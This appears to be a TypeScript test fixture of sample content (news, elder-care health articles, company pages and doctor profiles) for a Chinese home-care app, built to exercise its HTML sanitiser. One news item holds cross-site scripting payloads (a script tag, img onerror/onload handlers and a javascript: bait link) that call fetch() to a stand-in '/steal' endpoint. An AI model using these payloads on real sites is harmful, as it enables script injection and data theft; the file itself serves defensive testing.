/**
 * Published content: news, health-knowledge articles, the about-us entries and the doctors. Bodies are
 * written the way the provider's editor stores them: some with escaped markup, "&nbsp;", bare and
 * escaped "&", one empty, and one that tries to run script, so the app's text steps and its sanitiser
 * meet every case.
 */

/** Addresses only a script could reach; nothing the app shows may ever ask for them. */
export const HOSTILE_ORIGIN = 'http://127.0.0.1:9';

export interface SampleNews {
  id: number;
  img: string;
  title: string;
  content: string;
  /** Seconds before the server's start. */
  ago: number;
}

export const news: readonly SampleNews[] = [
  {
    id: 1,
    img: 'sample/news-1.svg',
    title: '社区助餐点新增三处，覆盖二七、金水',
    content: '&lt;p&gt;本周起&lt;b&gt;三处助餐点&lt;/b&gt;开放，老人凭卡就餐。&lt;/p&gt;&lt;p&gt;详询&quot;服务热线&quot;。&lt;/p&gt;',
    ago: 86400,
  },
  {
    id: 2,
    img: 'sample/news-2.svg',
    title: '助餐、助医 & 助洁：上门服务全面升级',
    content: '<p>助餐&nbsp;助医 & 助洁，一站预约。</p><p>服务时间&NBSP;早八点至晚八点。</p>',
    ago: 2 * 86400,
  },
  {
    id: 3,
    img: 'sample/news-3.svg',
    title: '冬季安全提示',
    content:
      '<p>天冷路滑，出门请慢行。</p>' +
      `<script>fetch('${HOSTILE_ORIGIN}/steal?from=script')</script>` +
      `<img src="sample/news-3.svg" alt="提示" onerror="fetch('${HOSTILE_ORIGIN}/steal?from=onerror')" onload="fetch('${HOSTILE_ORIGIN}/steal?from=onload')">` +
      `<p><a href="javascript:fetch('${HOSTILE_ORIGIN}/steal?from=link')">点此领取红包</a></p>`,
    ago: 3 * 86400,
  },
  { id: 4, img: 'sample/news-4.svg', title: '敬请期待', content: '', ago: 4 * 86400 },
];

export interface SampleArticle {
  arId: number;
  cateId: number;
  arTitle: string;
  arContent: string;
  date: string;
  ago: number;
}

/** The home tab's headlines (ids 11, 12, 21) are among these. */
export const articles: readonly SampleArticle[] = [
  {
    arId: 11,
    cateId: 1,
    arTitle: '冬季老人饮食要注意这五点',
    arContent: '&lt;span&gt;少盐少油&lt;/span&gt;，多吃&lt;b&gt;温热&lt;/b&gt;食物。早餐一碗粥&nbsp;暖胃又养人。',
    date: '第12期',
    ago: 86400,
  },
  {
    arId: 12,
    cateId: 1,
    arTitle: '社区助餐点新增三处，覆盖二七、金水',
    arContent: '<p>助餐</p>',
    date: '第11期',
    ago: 2 * 86400,
  },
  {
    arId: 13,
    cateId: 1,
    arTitle: '跌倒后怎样扶起老人',
    arContent: '<span>先问&amp;再扶</span>：确认意识、检查外伤，不要急着拉起。医生说&#39;慢&#39;最重要。',
    date: '第10期',
    ago: 5 * 86400,
  },
  {
    arId: 21,
    cateId: 2,
    arTitle: '适合老人的室内运动',
    arContent: '<span>太极&nbsp;八段锦 & 散步</span>，每天半小时，量力而行。',
    date: '第8期',
    ago: 3 * 86400,
  },
  {
    arId: 22,
    cateId: 2,
    arTitle: '关节保健从热敷开始',
    arContent: '&lt;span&gt;热敷十五分钟&lt;/span&gt;，每天两次。',
    date: '第7期',
    ago: 6 * 86400,
  },
  {
    arId: 31,
    cateId: 3,
    arTitle: '控糖的餐盘怎么摆',
    arContent: '<span>蔬菜一半、主食四分之一、蛋白质四分之一</span>，细嚼慢咽。',
    date: '第5期',
    ago: 4 * 86400,
  },
];

export interface SampleQualification {
  id: number;
  name: string;
  icon: string;
  content: string;
}

export const qualifications: readonly SampleQualification[] = [
  {
    id: 1,
    name: '公司简介',
    icon: 'sample/aptitude-1.svg',
    content: '<h3>泰思玛居家养老</h3><p>扎根社区十年，提供<b>助餐、护理、康复、陪诊</b>等上门服务。</p><p><img src="sample/aptitude-wide.svg" alt="服务站"></p>',
  },
  {
    id: 2,
    name: '服务站点',
    icon: 'sample/aptitude-2.svg',
    content: '<table><tr><th>站点</th><th>电话</th></tr><tr><td>二七区服务站</td><td>0371-66880001</td></tr><tr><td>金水区服务站</td><td>0371-66880002</td></tr></table>',
  },
  { id: 3, name: '资质证书', icon: 'sample/aptitude-3.svg', content: '<p>养老机构设立许可证、医疗机构执业许可证。</p>' },
  { id: 4, name: '医养结合&康复中心', icon: 'sample/aptitude-4.svg', content: '<p>医生与康复师同在一处，<em>就近</em>照护。</p>' },
];

export interface SampleDoctorReview {
  tel: string;
  EVA: number;
  message: string;
  ago: number;
}

export interface SampleDoctor {
  id: number;
  pic: string;
  /** Hospital and doctor's name, separated by a blank. */
  name: string;
  zhiwei: string;
  zhuanye: string;
  jianjie: string;
  proportion: number;
  pinglun: readonly SampleDoctorReview[];
}

// Reviewers' phones arrive masked, as the service reviews' do.
export const doctors: readonly SampleDoctor[] = [
  {
    id: 1,
    pic: 'sample/doctor-1.svg',
    name: '郑州市第一人民医院 王建国',
    zhiwei: '主任医师',
    zhuanye: '老年病科',
    jianjie: '高血压、糖尿病等老年慢病的长期管理。',
    proportion: 4.9,
    pinglun: [
      { tel: '138****0002', EVA: 5, message: '王医生很耐心，讲得明白。', ago: 2 * 86400 },
      { tel: '139****5678', EVA: 4, message: '上门很准时。', ago: 9 * 86400 },
    ],
  },
  {
    id: 2,
    pic: 'sample/doctor-2.svg',
    name: '河南省中医院李芳',
    zhiwei: '副主任医师',
    zhuanye: '针灸推拿科',
    jianjie: '颈肩腰腿痛的针灸与推拿。',
    proportion: 4.7,
    pinglun: [{ tel: '137****4321', EVA: 5, message: '针灸后睡得好多了。', ago: 4 * 86400 }],
  },
  {
    id: 3,
    pic: 'sample/doctor-3.svg',
    name: '郑州大学第一附属医院 张明 教授',
    zhiwei: '主治医师',
    zhuanye: '康复医学科',
    jianjie: '中风后的康复训练与居家指导。',
    proportion: 4.8,
    pinglun: [],
  },
];
